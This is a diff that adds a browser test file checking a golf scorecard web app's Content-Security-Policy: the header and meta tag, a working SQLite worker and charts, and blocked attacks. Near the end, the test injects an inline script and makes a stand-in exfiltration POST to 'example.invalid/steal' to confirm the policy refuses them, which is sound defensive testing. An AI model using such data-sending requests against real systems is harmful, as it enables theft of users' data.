@@ -1,0 +1,84 @@
+import { readdirSync, readFileSync } from 'node:fs';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Browser, Page } from 'playwright-core';
+import type { KivTestHooks } from '../src/test_hooks/install_test_hooks';
+import { serveBuild } from './file_setup';
+import { appUrl, launchBrowser, newPhonePage, signInToHome, standinControl } from './harness';
+
+// The built page under its Content-Security-Policy: the policy is in the page and in the server's
+// header, the app signs in, keeps cards in SQLite (a worker running WebAssembly) and draws a chart
+// with no refusal reported, while an inline script and a connection to another host are refused.
+type HookWindow = { __kiv: KivTestHooks; __kivViolations: string[] };
+
+let browser: Browser;
+beforeAll(async () => {
+  browser = await launchBrowser();
+});
+afterAll(() => browser?.close());
+
+async function recordViolations(page: Page): Promise<void> {
+  await page.addInitScript(() => {
+    const w = window as unknown as HookWindow;
+    w.__kivViolations = [];
+    document.addEventListener('securitypolicyviolation', (e) => w.__kivViolations.push(`${e.violatedDirective} ${e.blockedURI}`));
+  });
+}
+const violations = (page: Page) => page.evaluate(() => (window as unknown as HookWindow).__kivViolations);
+
+describe('the page under its Content-Security-Policy', () => {
+  it('is carried by the shipped page and sent by the server', async () => {
+    const html = readFileSync('dist/index.html', 'utf8');
+    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1].replaceAll('&#39;', "'");
+    expect(meta).toContain("script-src 'self' 'wasm-unsafe-eval'");
+    expect(meta).toContain("connect-src 'self';");
+    // it comes before any script of the page
+    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
+    expect(html).not.toMatch(/<script(?![^>]*\bsrc=)[^>]*>/);
+    const shipped = await serveBuild('production');
+    try {
+      const res = await fetch(shipped.url + '/');
+      const header = res.headers.get('content-security-policy') ?? '';
+      expect(header).toContain(meta!);
+      expect(header).toContain("frame-ancestors 'none'");
+      // the database worker's script is delivered under it as well
+      const worker = readdirSync('dist/assets').find((f) => /^db_worker-.*\.js$/.test(f));
+      expect(worker).toBeDefined();
+      expect((await fetch(`${shipped.url}/assets/${worker}`)).headers.get('content-security-policy')).toBe(header);
+    } finally {
+      await shipped.close();
+    }
+  });
+
+  it('signs in, saves a card in SQLite and draws the statistics charts, refusing inline script and other hosts', async () => {
+    await standinControl('/__standin/reset');
+    const { context, page } = await newPhonePage(browser);
+    await recordViolations(page);
+    const res = await page.goto(appUrl('/'));
+    expect(res?.headers()['content-security-policy']).toContain("worker-src 'self'");
+    await signInToHome(page, 'demo', 'demo1234');
+    // the card store: SQLite's WebAssembly in its worker
+    await page.evaluate(() =>
+      (window as unknown as HookWindow).__kiv.roundScorecard.saveHoles('csp-round', '100', [{ number: 1, score: 4, par: 4, si: 1, stroke: 1, length: 300 }]),
+    );
+    expect(await page.evaluate(() => (window as unknown as HookWindow).__kiv.roundScorecard.readHoles())).toMatchObject({ roundId: 'csp-round' });
+    expect((await page.evaluate(() => (window as unknown as HookWindow).__kiv.roundScorecard.storeState())).integrity).toBe('ok');
+    // a chart: the statistics home's pies
+    await page.getByTestId('tile-Statistics').click();
+    const pie = page.getByTestId('fir-pie').locator('canvas');
+    await pie.waitFor({ timeout: 30000 });
+    await expect.poll(() => pie.evaluate((c: HTMLCanvasElement) => c.width), { timeout: 20000 }).toBeGreaterThan(0);
+    expect(await violations(page)).toEqual([]);
+
+    // what the policy is for: an injected inline script does not run, another host cannot be reached
+    await page.evaluate(() => {
+      const s = document.createElement('script');
+      s.textContent = 'window.__kivInline = true';
+      document.head.append(s);
+    });
+    expect(await page.evaluate(() => (window as unknown as { __kivInline?: boolean }).__kivInline)).toBeUndefined();
+    const elsewhere = await page.evaluate(() => fetch('http://example.invalid/steal', { method: 'POST', body: 'x' }).then(() => 'sent', (e: Error) => e.name));
+    expect(elsewhere).toBe('TypeError');
+    await expect.poll(() => violations(page)).toEqual(expect.arrayContaining([expect.stringMatching(/^script-src-elem inline/), expect.stringMatching(/^connect-src http:\/\/example\.invalid/)]));
+    await context.close();
+  });
+});
